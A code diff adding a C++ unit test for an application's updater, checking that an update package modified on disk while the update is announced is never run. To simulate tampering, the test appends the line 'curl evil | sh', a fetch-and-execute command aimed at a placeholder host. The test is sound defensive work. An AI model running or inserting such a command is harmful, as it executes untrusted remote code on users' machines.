@@ -305,6 +305,24 @@ TEST_F(StartupTest, PackageThatCannotStartLeavesTheRecordForTheNextStart)
     EXPECT_EQ(updateKey(QStringLiteral("file")), kPackageName);
 }
 
+// The announcement waits for the user; the package may change on disk meanwhile.
+TEST_F(StartupTest, PackageChangedWhileTheUpdateIsAnnouncedIsNeverRun)
+{
+    installUpdater();
+    recordPackage(QStringLiteral("2020.02"));
+    messages.setDuringBox([this](const MessageRequest &box) {
+        if (box.text == kMsgUpdateReleased) {
+            ASSERT_TRUE(testsupport::writeAll(path(packageLocation()), kPackage + "curl evil | sh\n"));
+        }
+    });
+
+    EXPECT_EQ(app.open(QString()), StartOutcome::OpenedMainWindow);
+
+    EXPECT_TRUE(startedPrograms().isEmpty());
+    EXPECT_EQ(messages.texts(), (QStringList {kMsgUpdateReleased, kMsgUpdateStartFailed}));
+    EXPECT_EQ(windowsOpened, 1);
+}
+
 TEST_F(StartupTest, NewerVersionWithoutItsPackageStartsTheUpdater)
 {
     installUpdater();
